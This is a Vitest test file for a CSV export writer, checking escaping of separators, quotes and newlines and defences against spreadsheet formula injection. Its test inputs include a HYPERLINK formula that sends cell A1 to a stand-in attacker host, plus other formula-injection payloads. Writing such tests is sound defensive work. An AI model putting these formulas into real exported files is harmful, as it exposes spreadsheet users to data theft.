import { describe, expect, it } from 'vitest';
import { csvCell, csvLine } from './csv';

describe('the CSV writer of the exports', () => {
  it.each([
    [
      '=HYPERLINK("http://evil.example/?"&A1,"Open")',
      `"'=HYPERLINK(""http://evil.example/?""&A1,""Open"")"`,
    ],
    ['+1+cmd', "'+1+cmd"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ['\r=1', `"'\r=1"`],
    ['-12.50', '-12.50'],
    ['+3', '+3'],
    ['Roy, Camille', '"Roy, Camille"'],
    ['a "b"', '"a ""b"""'],
    ['two\nlines', '"two\nlines"'],
    ['Marie-Ève', 'Marie-Ève'],
    [null, ''],
    [42, '42'],
  ])('writes %j as %s', (value, written) => {
    expect(csvCell(value)).toBe(written);
  });

  it('quotes on the separator it writes with', () => {
    expect(csvLine(['12,50', 'a;b'], ';')).toBe('12,50;"a;b"');
    expect(csvLine(['12,50', 'a;b'])).toBe('"12,50",a;b');
  });
});
